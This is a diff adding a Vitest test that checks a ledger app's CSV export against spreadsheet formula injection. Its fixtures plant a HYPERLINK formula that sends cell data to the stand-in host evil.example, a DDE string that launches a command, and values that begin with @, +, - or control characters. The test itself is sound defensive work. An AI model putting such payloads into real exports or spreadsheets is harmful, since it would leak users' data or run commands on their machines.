@@ -1,3 +1,4 @@
+import { execFileSync } from 'node:child_process';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { Currency } from '#core/currency';
 import { DateTime } from '#core/date_time';
@@ -5,6 +6,7 @@ import { epochDayOf } from '#core/day_numbers';
 import { Money } from '#core/money';
 import { parseAmountCell } from './csv_amount';
 import { decodeCsv } from './csv_codec';
+import { importedTextCell } from './csv_text_cells';
 import { parseDateWithFormat } from './csv_dates';
 import { CsvExport } from './csv_export';
 import { accounts } from '#data/ledger/ledger_tables';
@@ -136,6 +138,44 @@ describe('CsvExport.build', () => {
       .map((w) => ({ day: epochDayOf(DateTime.utc(w.day[0], w.day[1], w.day[2])), amount: { minor: w.minor, isIncome: w.isIncome } }))
       .sort((x, y) => x.day - y.day);
     expect(read).toEqual(expected);
+  });
+});
+
+describe('CsvExport.build in a spreadsheet', () => {
+  /** The cells as Python's csv module reads the export. */
+  function pythonRows(text: string): string[][] {
+    const script =
+      'import csv, io, json, sys\n' +
+      'print(json.dumps(list(csv.reader(io.StringIO(sys.stdin.buffer.read().decode("utf-8"), newline="")))))\n';
+    return JSON.parse(execFileSync('python3', ['-c', script], { input: Buffer.from(text, 'utf8') }).toString('utf8'));
+  }
+
+  it('starts no text cell with a formula, leaves the amount alone, and re-imports every text as it was', async () => {
+    const planted = [
+      { merchant: '=HYPERLINK("http://evil.example/?"&A1,"Refund")', note: '@SUM(A1:A9)', category: '+cat', account: "=cmd|' /C calc'!A0" },
+      { merchant: '-2+3', note: '\tindent', category: "'=x", account: '\rmain' },
+      { merchant: 'Plain shop', note: 'a = b', category: 'Food', account: 'Main' },
+    ];
+    for (const p of planted) {
+      await add({
+        accountId: await account(p.account),
+        minor: 1250,
+        merchant: p.merchant,
+        note: p.note,
+        categoryId: await ledger.repo.addCategory(p.category, null, 0),
+      });
+    }
+    const [head, ...rows] = pythonRows(await new CsvExport(ledger.db).build());
+    expect(head).toEqual(['date', 'description', 'category', 'note', 'amount', 'currency', 'account']);
+    const textColumns = [1, 2, 3, 6];
+    for (const row of rows) {
+      for (const i of textColumns) expect(row[i]).not.toMatch(/^[=+\-@\t\r]/);
+      expect(row[4]).toBe('-12.50');
+    }
+    expect(rows.map((r) => textColumns.map((i) => importedTextCell(r[i] as string)))).toEqual(
+      planted.map((p) => [p.merchant, p.category, p.note, p.account]),
+    );
+    expect(rows[0]?.[1]).toBe(`'${planted[0]?.merchant}`);
   });
 });
 
